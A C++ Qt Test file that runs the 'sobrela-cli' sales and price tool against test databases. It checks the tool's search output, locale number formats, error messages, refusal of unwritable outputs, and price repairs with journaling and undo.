/*
 * Runs the built sobrela-cli as a separate process against test databases and checks its output,
 * its exit status, the files it leaves and the prices it stores. initTestCase makes a shared
 * database and copies the program beside its settings, and run starts that copy; the repair tests
 * take a database and a copy of their own from priceDatabase. Tests that alter the shared clients,
 * settings or orders put them back themselves. The journal test leaves prices changed, so it has
 * to stay the last slot declared.
 */
#include "core/data/ResultSet.h"
#include "core/data/SqlQuery.h"
#include "core/export/ExportFormats.h"
#include "core/journal/JournalTsv.h"
#include "core/journal/PriceJournal.h"
#include "core/prices/TableZeroing.h"
#include "core/session/SalesSession.h"
#include "ResultReads.h"
#include "TestDatabase.h"
#include "TestFileAccess.h"
#include "TestMain.h"
#include "TestServer.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QHash>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>

#ifndef Q_OS_WIN
#include <csignal>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>
#endif

#include <algorithm>

using namespace Sobrela;

// The command-line companion, copied beside its settings files as an office
// would install it, against the item fixture.
class tst_Cli : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    // Qt Test calls the slots in the order declared here, wherever they are defined, and runs each
    // _data slot before its partner to supply the rows that QFETCH reads.
    void initTestCase();
    void searchPrintsRowsAndTotals();
    void closedPipeEndsQuietly();
    void options_data();
    void options();
    void failures_data();
    void failures();
    void helpAndVersion_data();
    void helpAndVersion();
    void textsStayOnTheirLine();
    void refusedOutputs_data();
    void refusedOutputs();
    void searchFormatsAndGroups();
    void everyFormatIsWritten_data();
    void everyFormatIsWritten();
    void csvSeparators_data();
    void csvSeparators();
    void formulasGuardedForSpreadsheets();
    void othersLinksAreRefused_data();
    void othersLinksAreRefused();
    void endedExportLeavesNothing();
    void repairsShowThenStore_data();
    void repairsShowThenStore();
    void repairsWithoutJournal_data();
    void repairsWithoutJournal();
    void correctionsAtOnce();
    // Last: it changes the fixture's prices.
    void journalHistoryAndUndo();

private:
    // What one finished process left behind, both streams decoded as UTF-8. When an output file
    // was given, standard output went there and out is empty.
    struct Run
    {
        int status;
        QString out;
        QString err;
    };
    Run run(const QStringList &args, const QString &locale = QStringLiteral("pt_BR.UTF-8"),
        const QString &outputFile = QString());
    // A database of its own with the price fixture, and the command line
    // copied beside its settings.
    std::unique_ptr<TestDatabase> priceDatabase(QString *program);
    // The copy named, or the built one: run() is runProgram() on `cli`.
    static Run runProgram(const QString &program, const QStringList &args,
        const QString &locale = QStringLiteral("pt_BR.UTF-8"),
        const QString &outputFile = QString());

    std::unique_ptr<TestDatabase> db;
    QString cli;
};

// If a check fails here, Qt Test runs none of the test functions, so they can count on db being
// filled and cli being in place.
void tst_Cli::initTestCase()
{
    db = std::make_unique<TestDatabase>(QStringLiteral("cli"));
    QFile fixture(QFINDTESTDATA("data/items_fixture.sql"));
    QVERIFY(fixture.open(QIODevice::ReadOnly));
    DB_TRY(db->exec(fixture.readAll()));
    // The program must lie in the settings folder: failures changes porta.txt and sys.txt there
    // and expects this copy to notice.
    cli = db->settingsDir() + QStringLiteral("/sobrela-cli");
    QVERIFY(QFile::copy(QStringLiteral(SOBRELA_CLI_PATH), cli));
}

// Since this returns a value, QVERIFY cannot be used in it: that macro leaves with a bare return.
// A missing file or a failed copy therefore ends the whole test program through qFatal.
std::unique_ptr<TestDatabase> tst_Cli::priceDatabase(QString *program)
{
    // Named after the running test function, which keeps the databases of different tests apart.
    auto own = std::make_unique<TestDatabase>(QString::fromLatin1(QTest::currentTestFunction()));
    for (const char *name : { "data/items_fixture.sql", "data/prices_fixture.sql" }) {
        QFile fixture(QFINDTESTDATA(name));
        if (!fixture.open(QIODevice::ReadOnly))
            qFatal("missing fixture %s", name);
        own->exec(fixture.readAll());
    }
    *program = own->settingsDir() + QStringLiteral("/sobrela-cli");
    if (!QFile::copy(QStringLiteral(SOBRELA_CLI_PATH), *program))
        qFatal("cannot copy sobrela-cli");
    return own;
}

tst_Cli::Run tst_Cli::runProgram(const QString &program, const QStringList &args,
    const QString &locale, const QString &outputFile)
{
    QProcess process;
    // Has to be set before start; afterwards the redirection would have no effect on the process.
    if (!outputFile.isEmpty())
        process.setStandardOutputFile(outputFile);
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    // LC_ALL outranks LANG, so on a machine that sets it the locale asked for would be ignored and
    // the number formats compared below would differ.
    env.remove(QStringLiteral("LC_ALL"));
    env.insert(QStringLiteral("LANG"), locale);
    process.setProcessEnvironment(env);
    process.start(program, args);
    // QProcess gathers both streams while it waits, so a long output cannot fill the pipe and
    // block the program.
    process.waitForFinished(120000);
    return { process.exitCode(), QString::fromUtf8(process.readAllStandardOutput()),
        QString::fromUtf8(process.readAllStandardError()) };
}

tst_Cli::Run tst_Cli::run(const QStringList &args, const QString &locale, const QString &outputFile)
{
    return runProgram(cli, args, locale, outputFile);
}

// The reader of the output goes away before the rows come, as "| head" does:
// a normal end, with no message.
void tst_Cli::closedPipeEndsQuietly()
{
    // Not done through run, which reads the output to its end: here the reading side has to be
    // closed while the process still lives.
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("LANG"), QStringLiteral("pt_BR.UTF-8"));
    process.setProcessEnvironment(env);
    process.start(
        cli, { "report", "--de", "2026-03-10", "--ate", "2026-03-15", "--entradas", "-" });
    process.closeReadChannel(QProcess::StandardOutput);
    QVERIFY(process.waitForFinished(60000));
    // Qt's own notes about the environment aside.
    QStringList said = QString::fromUtf8(process.readAllStandardError()).split(u'\n');
    // Drops the empty piece after the last line feed together with Qt's notes, so that a silent
    // program leaves an empty list.
    said.removeIf([](const QString &line) {
        return line.isEmpty() || line.startsWith(QLatin1String("QStandardPaths:"));
    });
    QCOMPARE(said, QStringList());
    QCOMPARE(process.exitCode(), 0);
}

void tst_Cli::searchPrintsRowsAndTotals()
{
    const Run r = run({ "search", "--de", "2026-03-10", "--ate", "2026-03-15" });
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    QStringList lines = r.out.split(u'\n');
    QCOMPARE(lines.takeLast(), QString()); // the output ends with a line feed
    QCOMPARE(lines.first(),
        QStringLiteral("preco\tdtpedido\tCodForma\tnumped\tcodcli\tcliente\tcoditem"
                       "\tcodtab\tcodprod\tdescricao\tqt\tptabela\tpunit\tSOBRELA"
                       "\ttabela\tprazo\tacrescimo"));
    // The header, four rows and two totals make seven lines, which puts VENDA at index 5 and
    // SOBRELA at index 6. The rows themselves are looked up with contains, so their order does not
    // matter.
    QCOMPARE(lines.size(), 1 + 4 + 2);
    // Ana is the first salesperson of the list; item 2 has a null table price.
    QVERIFY(lines.contains(QStringLiteral("7,00\t10/03/2026\t1\t1000\t100\tCliente Um\t2\t1\t11"
                                          "\tFeijão\t1\t\t8,00\t\tVAREJO\tA VISTA\t0,00 %")));
    // SOBRELA here is the quantity times what was charged above the table: 1,5 x (7,50 - 7,00) =
    // 0,75. In the row before, the null table price leaves both ptabela and SOBRELA empty rather
    // than zero.
    QVERIFY(lines.contains(QStringLiteral("7,00\t15/03/2026\t9\t1002\t100\tCliente Um\t4\t1\t11"
                                          "\tFeijão\t1,5\t7,00\t7,50\t0,75\tVAREJO\t\t")));
    QCOMPARE(lines.at(5), QStringLiteral("VENDA\t44,25"));
    QCOMPARE(lines.at(6), QStringLiteral("SOBRELA\t3,25"));
}

void tst_Cli::options_data()
{
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<QString>("locale");
    QTest::addColumn<int>("rows");
    QTest::addColumn<QString>("sales");
    const QStringList period { "--de", "2026-03-10", "--ate", "2026-03-15" };
    // This row and the next split the unfiltered search between them: 1 + 3 rows make its 4, and
    // 15,00 + 29,25 make its 44,25. A fixture change has to keep all three in step.
    QTest::newRow("invoiced") << (QStringList { "search", "--faturamento", "faturados" } + period)
                              << "pt_BR.UTF-8" << 1 << "VENDA\t15,00";
    QTest::newRow("not invoiced") << (QStringList { "search", "--faturamento", "nao-faturados" }
        + period) << "pt_BR.UTF-8" << 3
                                  << "VENDA\t29,25";
    QTest::newRow("another salesperson") << (QStringList { "search", "--vendedor", "2" } + period)
                                         << "pt_BR.UTF-8" << 1 << "VENDA\t5,00";
    // The same four rows as under pt_BR, with the total written 44.25 instead of 44,25: the
    // environment alone decides the decimal mark.
    QTest::newRow("locale from the environment")
        << (QStringList { "search" } + period) << "en_US.UTF-8" << 4 << "VENDA\t44.25";
    // A search that finds nothing still prints the header and both totals, so three lines are
    // expected and VENDA reads 0,00.
    QTest::newRow("default period is the last 30 days")
        << QStringList { "search" } << "pt_BR.UTF-8" << 0 << "VENDA\t0,00";
}

void tst_Cli::options()
{
    QFETCH(QStringList, args);
    QFETCH(QString, locale);
    QFETCH(int, rows);
    QFETCH(QString, sales);
#ifdef Q_OS_WIN
    if (locale != QLatin1String("pt_BR.UTF-8"))
        QSKIP("Windows takes the number formats from the user's settings, not the environment");
#endif
    const Run r = run(args, locale);
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    // Trimming removes the final line feed; without it the split would end in an empty entry and
    // every count below would be one too high.
    const QStringList lines = r.out.trimmed().split(u'\n');
    QCOMPARE(lines.size(), 1 + rows + 2);
    // VENDA is always the line before the last, whatever the number of rows.
    QCOMPARE(lines.at(lines.size() - 2), sales);
}

void tst_Cli::failures_data()
{
    // A row with a setting swaps that file in the settings folder during the run; empty contents
    // mean the file is removed. The message may stand anywhere in the error output.
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<QString>("setting");
    QTest::addColumn<QByteArray>("contents");
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("message");
    // The settings are complete here but the port in them does not answer, so the text of the
    // client library has to reach the user.
    QTest::newRow("server down") << QStringList { "search" } << "porta.txt" << QByteArray("1") << 1
                                 << "Can't connect";
    // The one row that expects exit status 2; the others, usage errors and a failed connection
    // alike, expect 1.
    QTest::newRow("no sys.txt") << QStringList { "search" } << "sys.txt" << QByteArray() << 2
                                << "Arquivo SYS.TXT não encontrado\n";
    QTest::newRow("bad date") << QStringList { "search", "--de", "14/03/2026" } << QString()
                              << QByteArray() << 1 << "invalid date for --de";
    QTest::newRow("unknown command")
        << QStringList { "print" } << QString() << QByteArray() << 1 << "unknown command";
    // Usage errors name what was typed and point to the help.
    QTest::newRow("unknown option")
        << QStringList { "search", "--de", "2026-03-10", "--bogus=1" } << QString() << QByteArray()
        << 1 << "sobrela-cli: unknown option: --bogus=1\nTry 'sobrela-cli --help'.\n";
    QTest::newRow("single dash is not a long option")
        << QStringList { "search", "-de", "2026-03-10" } << QString() << QByteArray() << 1
        << "unknown option: -de\n";
    QTest::newRow("report option to search")
        << QStringList { "search", "--pdf", "r.pdf" } << QString() << QByteArray() << 1
        << "unknown option: --pdf\n";
    QTest::newRow("missing value") << QStringList { "search", "--vendedor" } << QString()
                                   << QByteArray() << 1 << "missing value for --vendedor\n";
    QTest::newRow("argument left over") << QStringList { "search", "2026-03-10" } << QString()
                                        << QByteArray() << 1 << "unknown option: 2026-03-10\n";
    // The command has to come first: with an option in its place, the option itself is reported as
    // the unknown command.
    QTest::newRow("command after the options")
        << QStringList { "--de", "2026-03-10", "search" } << QString() << QByteArray() << 1
        << "unknown command: --de\n";
    QTest::newRow("bad invoicing filter")
        << QStringList { "search", "--faturamento", "todas" } << QString() << QByteArray() << 1
        << "invalid --faturamento: todas\n";
    QTest::newRow("xlsx without a file") << QStringList { "search", "--formato", "xlsx" }
                                         << QString() << QByteArray() << 1 << "--saida FILE";
    QTest::newRow("unknown format") << QStringList { "search", "--formato", "xls" } << QString()
                                    << QByteArray() << 1 << "invalid --formato: xls\n";
    QTest::newRow("separator without csv")
        << QStringList { "search", "--formato", "tsv", "--separador", ";" } << QString()
        << QByteArray() << 1 << "--separador is for --formato csv\n";
    QTest::newRow("unknown separator")
        << QStringList { "search", "--formato", "csv", "--separador", "|" } << QString()
        << QByteArray() << 1 << "invalid --separador: |";
    // CLIENTE is a column that --agrupar accepts, as searchFormatsAndGroups shows, so the message
    // has to single out LUCRO and not the whole list.
    QTest::newRow("unknown column")
        << QStringList { "search", "--agrupar", "CLIENTE,LUCRO" } << QString() << QByteArray() << 1
        << "unknown column for --agrupar: LUCRO\n";
    QTest::newRow("empty column name") << QStringList { "search", "--colunas", "" } << QString()
                                       << QByteArray() << 1 << "empty column name in --colunas";
    QTest::newRow("empty name between commas")
        << QStringList { "search", "--agrupar", "numped,,qt" } << QString() << QByteArray() << 1
        << "empty column name in --agrupar";
    // Refused rather than letting the last value win: with 7 and 10 both given, either choice
    // could be the wrong salesperson.
    QTest::newRow("repeated option")
        << QStringList { "search", "--vendedor", "7", "--vendedor", "10" } << QString()
        << QByteArray() << 1 << "--vendedor given more than once";
    // The value begins with a dash and is still taken as the value of --de: the complaint is about
    // the date, not about a missing value or an unknown option.
    QTest::newRow("negative year") << QStringList { "report", "--de", "-2026-01-01" } << QString()
                                   << QByteArray() << 1 << "invalid date for --de";
    QTest::newRow("period reversed")
        << QStringList { "search", "--de", "2026-03-15", "--ate", "2026-03-10" } << QString()
        << QByteArray() << 1 << "the period starts after it ends";
    // What the repairs store is named on the command line: no default.
    QTest::newRow("corrigir without a salesperson")
        << QStringList { "corrigir", "--de", "2026-03-10", "--ate", "2026-03-15", "--confirmar" }
        << QString() << QByteArray() << 1 << "corrigir needs --vendedor";
    QTest::newRow("zerar without a period")
        << QStringList { "zerar", "--vendedor", "1", "--confirmar" } << QString() << QByteArray()
        << 1 << "zerar needs --de";
    QTest::newRow("zerar takes no --somente-zerada") << QStringList {
        "zerar", "--vendedor", "1", "--de", "2026-03-10", "--ate", "2026-03-15", "--somente-zerada"
    } << QString() << QByteArray() << 1 << "unknown option: --somente-zerada";
    // Status 1 and an empty standard output are expected even though --confirmar is given: the
    // salesperson is checked before a repair prints its list.
    QTest::newRow("corrigir for no salesperson") << QStringList {
        "corrigir", "--vendedor", "0", "--de", "2026-03-10", "--ate", "2026-03-15", "--confirmar"
    } << QString() << QByteArray() << 1 << "vendedor 0 não existe";
    // A negative code, zero and the largest 32-bit signed integer: each parses as a number, so the
    // answer is that the salesperson does not exist, not that the value is malformed.
    for (const char *code : { "-1", "0", "2147483647" })
        QTest::addRow("no salesperson %s", code)
            << QStringList { "search", "--vendedor", code } << QString() << QByteArray() << 1
            << QStringLiteral("vendedor %1 não existe").arg(QLatin1String(code));
}

void tst_Cli::failures()
{
    QFETCH(QStringList, args);
    QFETCH(QString, setting);
    QFETCH(QByteArray, contents);
    QFETCH(int, status);
    QFETCH(QString, message);
    const QString path = db->settingsDir() + u'/' + setting;
    QByteArray saved;
    // Only rows that name a setting touch the folder. The old contents are read first because the
    // file is shared with the tests that follow.
    if (!setting.isEmpty()) {
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        saved = file.readAll();
        file.close();
        if (contents.isEmpty())
            QVERIFY(QFile::remove(path));
        else
            db->writeSetting(setting, contents);
    }
    const Run r = run(args);
    // Put back before the first comparison: a failed QCOMPARE returns at once, and the later tests
    // would then run with the broken setting.
    if (!setting.isEmpty())
        db->writeSetting(setting, saved);
    QCOMPARE(r.status, status);
    // A failed run may not leave half a result for a script to read, so standard output has to be
    // empty.
    QCOMPARE(r.out, QString());
    QVERIFY2(r.err.startsWith(message) || r.err.contains(message), qPrintable(r.err));
}

void tst_Cli::helpAndVersion_data()
{
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<int>("status");
    QTest::addColumn<QStringList>("texts");
    // Pieces that must occur somewhere in the help, one for each part of it; a change of wording
    // in the program has to be followed here.
    const QStringList help { "Usage: sobrela-cli search [options]\n",
        "       sobrela-cli report [options] [--pdf FILE]", "\"mariadb --batch\"",
        "A FILE is written whole or not at all", "--vendedor <CODFUNC>", "--separador <S>",
        "--imprimir <PRINTER>", "sobrela-cli corrigir --vendedor CODFUNC", "--sem-historico",
        "-h, --help", "--version", "Exit status: 0 on success" };
    QTest::newRow("help") << QStringList { "--help" } << 0 << help;
    // The date x is invalid, yet the help is shown with status 0: a request for help is honoured
    // before the other options are checked.
    QTest::newRow("help after a command")
        << QStringList { "search", "--de", "x", "-h" } << 0 << help;
    // Without arguments the same help goes to standard output, but the status is 1, so a script
    // that lost its arguments notices.
    QTest::newRow("no command") << QStringList() << 1 << help;
    QTest::newRow("version") << QStringList { "--version" } << 0
                             << QStringList { QStringLiteral("sobrela-cli " SOBRELA_VERSION "\n") };
}

// Help and version need no settings and no server.
void tst_Cli::helpAndVersion()
{
    QFETCH(QStringList, args);
    QFETCH(int, status);
    QFETCH(QStringList, texts);
    const Run r = run(args);
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, status);
    for (const QString &text : texts)
        QVERIFY2(r.out.contains(text), qPrintable(r.out));
    // The loop above would accept extra text around the version, so this compares the whole
    // output.
    if (args.contains(QLatin1String("--version")))
        QCOMPARE(r.out, texts.first());
}

// A line break or tab in a client's name would split the row or shift its
// columns; they come out escaped, as mariadb --batch writes them.
void tst_Cli::textsStayOnTheirLine()
{
    // Two layers of escapes: the compiler turns \\t into \t, and the server turns that into a real
    // tab. The stored name thus holds a tab, a carriage return, a line feed and one backslash, and
    // each should come out as a two-character escape.
    DB_TRY(db->exec("update cadcliente set cliente = 'Tab\\there,\\r\\nnew line, C:\\\\dir' "
                    "where codcli = 100"));
    const Run r = run({ "search", "--de", "2026-03-10", "--ate", "2026-03-15" });
    // Restored before anything is compared, since a failed check returns and would leave the odd
    // name to later tests.
    DB_TRY(db->exec("update cadcliente set cliente = 'Cliente Um' where codcli = 100"));
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    const QStringList lines = r.out.trimmed().split(u'\n');
    QCOMPARE(lines.size(), 1 + 4 + 2);
    // Seventeen columns have sixteen tabs between them; an unescaped tab in the name would make
    // seventeen.
    for (const QString &line : lines.mid(1, 4))
        QCOMPARE(line.count(u'\t'), 16);
    QVERIFY2(lines.contains(QStringLiteral("7,00\t10/03/2026\t1\t1000\t100"
                                           "\tTab\\there,\\r\\nnew line, C:\\\\dir\t2\t1\t11"
                                           "\tFeijão\t1\t\t8,00\t\tVAREJO\tA VISTA\t0,00 %")),
        qPrintable(r.out));
}

// Output that cannot be written whole is an error, and a path that is not a
// regular file is left as it was: the atomic replacement would put a regular
// file in place of a device.
void tst_Cli::refusedOutputs_data()
{
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<QString>("target"); // the path given, in the temporary folder
    QTest::addColumn<QString>("kind"); // what is made there first
    QTest::addColumn<QString>("message");
    const QStringList period { "--de", "2026-03-10", "--ate", "2026-03-15" };
    // For the target stdout no path is put into the arguments: the program's standard output
    // itself is connected to the device, and the failure only shows when it writes.
    QTest::newRow("search on a full device") << (QStringList { "search" } + period) << "stdout"
                                             << "full"
                                             << "Não foi possível gravar a saída";
    QTest::newRow("report list on a full device") << (QStringList { "report" } + period) << "stdout"
                                                  << "full"
                                                  << "Não foi possível gravar a lista";
    QTest::newRow("pdf on a device") << (QStringList { "report", "--pdf" } + period) << "device"
                                     << "full"
                                     << "não é um arquivo comum";
    // Opening a FIFO for writing normally blocks until someone reads it, and nobody does here. The
    // program has to recognise the file type first, or run would wait out its 120 seconds.
    QTest::newRow("escp on a FIFO") << (QStringList { "report", "--escp" } + period) << "fifo"
                                    << "fifo"
                                    << "não é um arquivo comum";
    QTest::newRow("list on a folder")
        << (QStringList { "report", "--entradas" } + period) << "folder"
        << "folder"
        << "é uma pasta";
    // Nothing is made beforehand, so the listing taken before and after also shows that the
    // program does not create the missing folder.
    QTest::newRow("pdf in a missing folder")
        << (QStringList { "report", "--pdf" } + period) << "missing/new.pdf" << QString()
        << "Não foi possível gravar o arquivo";
}

void tst_Cli::refusedOutputs()
{
    QFETCH(QStringList, args);
    QFETCH(QString, target);
    QFETCH(QString, kind);
    QFETCH(QString, message);
    QTemporaryDir dir;
    const QString device = dir.filePath(QStringLiteral("full"));
#ifdef Q_OS_WIN
    if (kind == QLatin1String("full") || kind == QLatin1String("fifo"))
        QSKIP("device nodes and FIFOs are Unix files");
#else
    // A device node of our own, like /dev/full: a fault replaces it, not the system's.
    if (kind == QLatin1String("full")
        && ::mknod(QFile::encodeName(device).constData(), S_IFCHR | 0600, makedev(1, 7)) != 0)
        QSKIP("cannot make a device node here");
    if (kind == QLatin1String("fifo"))
        QVERIFY(::mkfifo(QFile::encodeName(dir.filePath(target)).constData(), 0600) == 0);
#endif
    // The folder carries the very name that is later given as the output file.
    if (kind == QLatin1String("folder"))
        QVERIFY(QDir(dir.path()).mkdir(target));
    QString outputFile;
    // A path goes in at index 2, straight after the option it belongs to: { report, --pdf } plus
    // the period becomes { report, --pdf, path, --de, ... }. The rows must therefore keep the
    // option second.
    if (target == QLatin1String("stdout"))
        outputFile = device;
    else if (target == QLatin1String("device"))
        args.insert(2, device);
    else
        args.insert(2, dir.filePath(target));
    // QDir::System is needed to list device nodes and FIFOs, and QDir::Hidden would show a
    // temporary file whose name starts with a dot. The same filters are used after the run, so
    // anything left behind makes the lists differ.
    const QStringList before
        = QDir(dir.path())
              .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System | QDir::Hidden);
    const Run r = run(args, QStringLiteral("pt_BR.UTF-8"), outputFile);
    QCOMPARE(r.status, 1);
    QVERIFY2(r.err.contains(message), qPrintable(r.err));
    QCOMPARE(QDir(dir.path())
                 .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System | QDir::Hidden),
        before);
#ifndef Q_OS_WIN
    // The listing compares names only; a regular file put in place of the device would pass it, so
    // the type is checked as well.
    if (kind == QLatin1String("full")) {
        struct stat status;
        QVERIFY(::stat(QFile::encodeName(device).constData(), &status) == 0);
        QVERIFY(S_ISCHR(status.st_mode));
    }
#endif
    if (kind == QLatin1String("fifo"))
        QVERIFY(!QFileInfo(dir.filePath(target)).isFile());
    if (kind == QLatin1String("folder"))
        QVERIFY(QFileInfo(dir.filePath(target)).isDir());
}

namespace {

// A value as the shortest text that reads back exactly ("null" for none).
QString exact(const std::optional<double> &value)
{
    return value ? QString::number(*value, 'g', QLocale::FloatingPointShortest)
                 : QStringLiteral("null");
}

// coditem -> ptabela as text ("null" for null), for exact comparison.
QMap<qint64, QString> pricesOf(TestDatabase &database)
{
    QMap<qint64, QString> out;
    ResultSet rows;
    // qFail marks the test as failed but does not leave this function, and an exception may not
    // escape into Qt Test. The caller goes on with an empty map.
    try {
        database.admin().run(QStringLiteral("select coditem, ptabela from pedidoitens"), {}, &rows);
    } catch (const std::exception &error) {
        QTest::qFail(error.what(), __FILE__, __LINE__);
    }
    // Null and 0 become different texts, "null" and "0", so a map comparison notices when a repair
    // or an undo mixes them up.
    for (int r = 0; r < rows.rowCount(); ++r)
        out.insert(integerAt(rows, r, 0),
            exact(rows.isNull(r, 1) ? std::nullopt : std::optional(rows.doubleAt(r, 1))));
    return out;
}

// The journal's items of a run as "coditem numped old new source" lines.
QStringList journaled(PriceJournal &journal, qint64 run)
{
    QStringList lines;
    // An item without an order number is written as -1, which keeps the fields in place.
    for (const PriceJournal::Item &item : journal.items(run))
        lines << QStringLiteral("%1 %2 %3 %4 %5")
                     .arg(item.coditem)
                     .arg(item.numped.value_or(-1))
                     .arg(exact(item.oldValue), exact(item.newValue))
                     .arg(item.source);
    // Sorted, so that the journals of two databases can be compared whatever order their items
    // come in.
    lines.sort();
    return lines;
}

} // namespace

void tst_Cli::repairsShowThenStore_data()
{
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<QList<qint64>>("items"); // in the order printed
    const QStringList selection { "--vendedor", "1", "--de", "2026-03-10", "--ate", "2026-03-15" };
    // Item 10 is printed before item 3, so the order is not that of the codes; the test compares
    // the list position by position.
    QTest::newRow("corrigir") << (QStringList { "corrigir" } + selection)
                              << QList<qint64> { 1, 2, 10, 3, 11, 4, 12 };
    // The narrower repair takes two of the seven items that the plain one lists, so an ignored
    // option would show at once.
    QTest::newRow("corrigir --somente-zerada")
        << (QStringList { "corrigir", "--somente-zerada" } + selection) << QList<qint64> { 2, 10 };
    // Every item of Ana's orders of the period, listed or not.
    QTest::newRow("zerar") << (QStringList { "zerar" } + selection)
                           << QList<qint64> { 1, 2, 8, 9, 10, 3, 11, 4, 5, 6 };
}

// Goes through one repair in four steps: the run that only shows, the run that stores, the same
// repair through SalesSession on a second database as the reference, and the undo. Each step
// compares with what the one before it printed or stored.
void tst_Cli::repairsShowThenStore()
{
    QFETCH(QStringList, args);
    QFETCH(QList<qint64>, items);
    QString program;
    auto own = priceDatabase(&program);
    // Taken before the first run; the last line of the test compares with it again after the undo.
    const QMap<qint64, QString> before = pricesOf(*own);

    // Without --confirmar: what it would store, and nothing stored, not even
    // the journal's database made.
    const Run shown = runProgram(program, args);
    QCOMPARE(shown.err, QString());
    QCOMPARE(shown.status, 0);
    QCOMPARE(pricesOf(*own), before);
    // Prices could be written and put back unnoticed by the comparison above; an entry in upd_log
    // would give such updates away.
    QCOMPARE(own->value(QStringLiteral("select count(*) from upd_log")), 0.0);
    QCOMPARE(own->value(QStringLiteral("select count(*) from information_schema.schemata "
                                       "where schema_name = '%1'")
                            .arg(own->journalName())),
        0.0);
    QStringList lines = shown.out.split(u'\n');
    QCOMPARE(lines.takeLast(), QString());
    QCOMPARE(lines.first(), QStringLiteral("coditem\tnumped\tanterior\tnovo\torigem"));
    // One header, the items, then the header of the totals with VENDA and SOBRELA. For
    // --somente-zerada that is 1 + 2 + 3 = 6 lines: items at 1 and 2, the totals' header at 3,
    // VENDA at 4 and SOBRELA at 5.
    QCOMPARE(lines.size(), 1 + items.size() + 3);
    for (int i = 0; i < items.size(); ++i)
        QCOMPARE(lines.at(1 + i).section(u'\t', 0, 0), QString::number(items.at(i)));
    QCOMPARE(lines.at(1 + items.size()), QStringLiteral("total\tantes\tdepois"));
    QVERIFY2(
        lines.at(2 + items.size()).startsWith(QStringLiteral("VENDA\t")), qPrintable(shown.out));
    QVERIFY2(
        lines.at(3 + items.size()).startsWith(QStringLiteral("SOBRELA\t")), qPrintable(shown.out));

    // With it: the same lines, totals after included, and the prices stored.
    const Run stored = runProgram(program, args + QStringList { "--confirmar" });
    QCOMPARE(stored.err, QString());
    QCOMPARE(stored.status, 0);
    // The run that shows has to foretell the totals after the repair too, not only the items; any
    // difference between promise and deed fails here.
    QCOMPARE(stored.out, shown.out);
    const QMap<qint64, QString> after = pricesOf(*own);
    // Field 0 is the item's code and field 3 the new price. The printed text is compared with the
    // shortest exact form of the stored number, so a price rounded for display would not match.
    for (const QString &line : lines.mid(1, items.size())) {
        const QStringList fields = line.split(u'\t');
        QCOMPARE(after.value(fields.at(0).toLongLong()), fields.at(3));
    }

    // As the window's own repair through the session stores and journals it,
    // on a second database with the same fixture.
    QString otherProgram;
    auto reference = priceDatabase(&otherProgram);
    const bool zeroing = args.first() == QLatin1String("zerar");
    // The options of the row are translated into arguments for the session, so a new row with
    // another option needs its counterpart here.
    const bool onlyZero = args.contains(QStringLiteral("--somente-zerada"));
    qint64 referenceRun = 0;
    try {
        SalesSession session(reference->settings());
        session.listSalespeople();
        session.search(1, QDate(2026, 3, 10), QDate(2026, 3, 15), ItemSearch::AllOrders);
        if (zeroing) {
            referenceRun = session.zeroPrices(1, QDate(2026, 3, 10), QDate(2026, 3, 15));
        } else {
            // The first callback answers with the row's choice about zeroed prices; without it the
            // reference would correct all seven items in the --somente-zerada case too.
            session.correctPrices([onlyZero] { return onlyZero; }, [](int) {}, [] { return true; });
            // Nothing is returned by correctPrices here, so the id is read from the journal, where
            // this is the only run of a fresh database. The zeroing returns its id directly.
            referenceRun = session.journal().runs().first().id;
        }
    } catch (const std::exception &error) {
        QFAIL(error.what());
    }
    QCOMPARE(after, pricesOf(*reference));
    auto connection = own->connect();
    PriceJournal journal(connection.get(), own->journalName());
    auto referenceConnection = reference->connect();
    PriceJournal referenceJournal(referenceConnection.get(), reference->journalName());
    QList<PriceJournal::Run> runs;
    DB_TRY(runs = journal.runs());
    // Exactly one: the run without --confirmar may not have journaled anything.
    QCOMPARE(runs.size(), 1);
    // The two runs live in different databases and were made at different moments, so they are
    // compared field by field and their ids and times are left out.
    const PriceJournal::Run mine = runs.first();
    const PriceJournal::Run theirs = *referenceJournal.run(referenceRun);
    QCOMPARE(mine.operation, theirs.operation);
    QCOMPARE(mine.status, QStringLiteral("concluida"));
    QCOMPARE(mine.items, theirs.items);
    QCOMPARE(mine.salesperson, theirs.salesperson);
    QCOMPARE(mine.firstDay, theirs.firstDay);
    QCOMPARE(mine.lastDay, theirs.lastDay);
    QCOMPARE(mine.invoicing, theirs.invoicing);
    QCOMPARE(mine.onlyZero, theirs.onlyZero);
    QCOMPARE(journaled(journal, mine.id), journaled(referenceJournal, referenceRun));
    // What it printed is what it journaled.
    QStringList fromJournal;
    // Written in the shape of the program's own lines, using the journal's number format, so that
    // the texts can be compared without parsing them.
    for (const PriceJournal::Item &item : journal.items(mine.id))
        fromJournal << QStringLiteral("%1\t%2\t%3\t%4\t%5")
                           .arg(item.coditem)
                           .arg(item.numped.value_or(-1))
                           .arg(JournalTsv::number(item.oldValue),
                               JournalTsv::number(item.newValue), item.source);
    // Both lists are sorted because the journal need not return its items in the order printed;
    // the printed order was already checked above.
    QStringList printed = lines.mid(1, items.size());
    printed.sort();
    fromJournal.sort();
    QCOMPARE(printed, fromJournal);

    // desfazer takes it back.
    const Run undone = runProgram(program, { "desfazer", QString::number(mine.id) });
    QCOMPARE(undone.status, 0);
    // Every price is compared, so items that were null before have to be null again and not 0.
    QCOMPARE(pricesOf(*own), before);
}

